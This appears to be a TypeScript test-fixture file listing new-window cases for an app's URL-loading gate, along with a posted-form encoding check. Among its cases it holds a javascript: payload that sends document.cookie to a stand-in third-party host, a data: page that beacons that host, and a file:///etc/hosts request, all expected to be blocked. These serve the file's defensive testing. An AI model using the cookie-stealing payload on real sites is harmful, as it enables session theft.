/**
 * What a page or a frame of another site may ask for as a new window, and what a person must see
 * then, for every host: the cases of the shared gate (hosts/shared/host_loads.ts), run on each
 * phone model (and, in the real Linux app, by tests/e2e/new_windows.test.mjs). A host never loads
 * anything but http(s) itself, and nothing another site asks for runs in the site's page.
 */

export const siteOrigin = 'https://example.com';
export const otherOrigin = 'https://ads.example';

export interface NewWindowCase {
  readonly name: string;
  readonly url: string;
  /** Who asks: the site's page, or a frame of another site on it. */
  readonly from: 'page' | 'frame';
  /** What follows: the site's page stays; the address loads in the view; the dialler opens. */
  readonly outcome: 'stays' | 'loads' | 'dialler';
}

/** What another site's script would do with the site's page, were it to run there: send its cookie home (to its /report). */
const steal = `javascript:void(new Image().src='${otherOrigin}/report?c='+encodeURIComponent(document.cookie))`;
/** An inline page that tells another site if it is ever loaded. */
const inlinePage = `data:text/html,<script>new Image().src='${otherOrigin}/report?data=loaded'</script><p>looks like the site</p>`;

export const newWindowCases: readonly NewWindowCase[] = [
  { name: 'a javascript: window from a frame of another site', url: steal, from: 'frame', outcome: 'stays' },
  { name: 'a javascript: window from the page', url: "javascript:document.title='x'", from: 'page', outcome: 'stays' },
  { name: 'a file: window from the page', url: 'file:///etc/hosts', from: 'page', outcome: 'stays' },
  { name: 'a file: window from a frame of another site', url: 'file:///etc/hosts', from: 'frame', outcome: 'stays' },
  { name: 'a data: window from the page', url: inlinePage, from: 'page', outcome: 'stays' },
  { name: 'a data: window from a frame of another site', url: inlinePage, from: 'frame', outcome: 'stays' },
  { name: 'a blob: window from a frame of another site', url: `blob:${otherOrigin}/6c1f3c7e-0000-4000-8000-000000000000`, from: 'frame', outcome: 'stays' },
  { name: 'an about:blank window from the page', url: 'about:blank', from: 'page', outcome: 'stays' },
  { name: 'an https window of another site from a frame', url: `${otherOrigin}/landing`, from: 'frame', outcome: 'loads' },
  { name: 'an https window of the site from the page', url: `${siteOrigin}/account`, from: 'page', outcome: 'loads' },
  { name: 'a tel: window from the page', url: 'tel:+15550100', from: 'page', outcome: 'dialler' },
];

/**
 * A form posted to a new window (method=post target=_blank: a payment page's card check, a
 * sign-in that posts back to the site): the window's page is the server's answer to the form, so
 * the server must see the POST with its fields, not a GET of the action's address.
 */
export const postedForm = {
  name: 'a form posted to a new window reaches the server with its fields',
  /** The form's action, on the site. */
  path: '/checkout',
  fields: [
    ['card', '4242 4242'],
    ['holder', 'A. Person & Co'],
  ],
} as const;

/** The form's body as the engine encodes it (application/x-www-form-urlencoded). */
export const postedBody = postedForm.fields.map(([name, value]) => `${encodeURIComponent(name)}=${encodeURIComponent(value).replace(/%20/g, '+')}`).join('&');
